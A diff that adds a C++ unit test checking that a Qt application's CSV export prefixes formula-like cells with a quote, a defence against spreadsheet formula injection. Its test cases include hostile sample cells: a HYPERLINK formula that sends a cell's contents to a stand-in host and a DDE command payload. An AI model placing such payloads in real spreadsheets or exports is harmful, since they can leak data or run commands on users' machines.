@@ -271,6 +271,33 @@ TEST_F(ListMenuTest, ExportWritesEveryRowAsCsvThatReadsBackWithTheChineseIntact)
     EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files), QStringList{to_qstring(u8"试用列表.csv")});
 }
 
+TEST_F(ListMenuTest, CellsThatASpreadsheetWouldRunAsFormulasAreExportedAsText) {
+    QTemporaryDir folder;
+    const QString path = folder.filePath(QStringLiteral("list.csv"));
+    window().export_dialogs = {.choose_path = [&](QWidget*) { return path; },
+                               .show_failure = [](QWidget*, const QString&) {}};
+    const struct {
+        const char* cell;
+        const char* exported;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"go\")"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+        {"\t=1", "'\t=1"},
+        {"a=1", "a=1"},
+        {"100", "100"},
+    };
+    for (const auto& c : cases) add_row({ascii("1"), ascii(c.cell)});
+    choose(right_click_row(0), u8"导出列表…");
+    const std::vector<QStringList> records = read_csv(QString::fromUtf8(file_bytes(path).mid(3)));
+    ASSERT_EQ(records.size(), 1u + std::size(cases));
+    for (std::size_t i = 0; i < std::size(cases); ++i) {
+        SCOPED_TRACE(cases[i].cell);
+        EXPECT_EQ(records[i + 1][2], QString::fromLatin1(cases[i].exported));
+    }
+}
+
 TEST_F(ListMenuTest, AFailedExportShowsAMessageAndChangesNothingElse) {
     add_trial_row(1'000'000);
     add_trial_row(1'000'001);
